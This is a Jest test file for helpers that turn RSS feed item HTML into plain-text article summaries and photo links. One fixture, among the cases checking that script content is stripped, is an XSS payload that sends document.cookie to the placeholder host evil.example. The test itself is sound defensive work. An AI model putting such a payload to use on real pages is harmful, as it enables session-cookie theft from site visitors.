import { articleFromItem, photoFromItem, summaryOf } from '../../app/loading/readers/feedRecords';

describe('an article summary', () => {
  it.each([
    ['no description', undefined, ''],
    ['an empty description', '', ''],
    ['the first paragraph only', '<p>First.</p><p>Second.</p>', 'First.'],
    [
      'tags inside the paragraph removed',
      '<p>A <a href="x">link</a> and <em>stress</em></p>',
      'A link and stress',
    ],
    [
      'entities decoded, escaped twice in the feed',
      '<p>Light &amp;amp; love&#8230;</p>',
      'Light &amp; love…',
    ],
    ['entities decoded once', '<p>Light &amp; love&nbsp;&#8230;</p>', 'Light & love …'],
    ['white space folded and trimmed', '<p>\n  Forty\t friends\n\n met  </p>', 'Forty friends met'],
    [
      'a description without "p" is read whole',
      'Plain text, <b>bold</b> [&hellip;]',
      'Plain text, bold […]',
    ],
    ['no cut by a count of characters', '<p>ab</p>', 'ab'],
    [
      'the first "p" even when nested',
      '<div><img src="x.jpg"><p>Inside</p></div><p>Later</p>',
      'Inside',
    ],
    ['an empty first paragraph', '<p></p><p>Later</p>', ''],
    ['a paragraph that is never closed', '<p>Open ended <i>text', 'Open ended text'],
  ])('%s', (_case, description, expected) => {
    expect(summaryOf(description)).toBe(expected);
  });

  it.each([
    [
      'a script',
      '<p>safe<script>location.href="https://evil.example/?c="+document.cookie;</script> description</p>',
      'safe description',
    ],
    [
      'a style',
      '<style>p { color: red }</style><p>Styled <STYLE>b{}</STYLE>text</p>',
      'Styled text',
    ],
    ['a template', '<p>One <template><b>hidden</b> text</template>two</p>', 'One two'],
    ['noscript', '<p>Seen<noscript> Enable JavaScript.</noscript></p>', 'Seen'],
    ['a script that is never closed', '<p>Before<script>var a = "</p>";', 'Before'],
    [
      'a paragraph inside a script',
      '<script>document.write("<p>not this</p>")</script><p>this</p>',
      'this',
    ],
  ])('shows nothing of %s', (_case, description, expected) => {
    expect(summaryOf(description)).toBe(expected);
  });

  it.each([
    ['line breaks', 'article byline<br /><br />text of article', 'article byline text of article'],
    ['a break inside the paragraph', '<p>first line<br>second line</p>', 'first line second line'],
    ['the edges of blocks', '<div>one</div><div>two</div><h2>three</h2>four', 'one two three four'],
    ['list items', '<ul><li>a</li><li>b</li></ul>', 'a b'],
    ['table cells', '<table><tr><td>a</td><td>b</td></tr></table>', 'a b'],
    [
      'a block inside the paragraph',
      '<p>Intro<span>, inline</span><div>block</div></p>',
      'Intro, inline',
    ],
    ['but not inline elements', '<p>in<b>line</b> <i>em</i>phasis</p>', 'inline emphasis'],
  ])('parts words at %s', (_case, description, expected) => {
    expect(summaryOf(description)).toBe(expected);
  });

  it('keeps the title and link, "" when absent', () => {
    expect(articleFromItem({ description: '<p>x</p>' })).toEqual({
      title: '',
      summary: 'x',
      link: '',
    });
  });
});

describe('a photo', () => {
  it.each([
    [
      'the src of the first img',
      '<a href="p"><img src="https://i/1.jpg"></a><img src="https://i/2.jpg">',
      'https://i/1.jpg',
    ],
    [
      'whatever the attribute order and quotes',
      "<img alt='x' width=236 src='https://i/3.jpg'>",
      'https://i/3.jpg',
    ],
    ['in a later paragraph', '<p>Text</p><p><img src="https://i/4.jpg"></p>', 'https://i/4.jpg'],
    [
      'entities in the address decoded',
      '<img src="https://i/5.jpg?a=1&amp;b=2">',
      'https://i/5.jpg?a=1&b=2',
    ],
  ])('%s', (_case, description, imageAddress) => {
    expect(photoFromItem({ description, link: 'https://pin/1/' })).toEqual({
      imageAddress,
      link: 'https://pin/1/',
    });
  });

  it.each([
    ['no description', undefined],
    ['no image', '<p>Our board moved.</p>'],
    ['an image without src', '<img data-src="https://i/6.jpg">'],
    ['the marker text without an element', '&lt;img src="https://i/7.jpg"&gt;'],
  ])('is skipped for an item with %s', (_case, description) => {
    expect(photoFromItem({ description, link: 'https://pin/1/' })).toBeUndefined();
  });
});
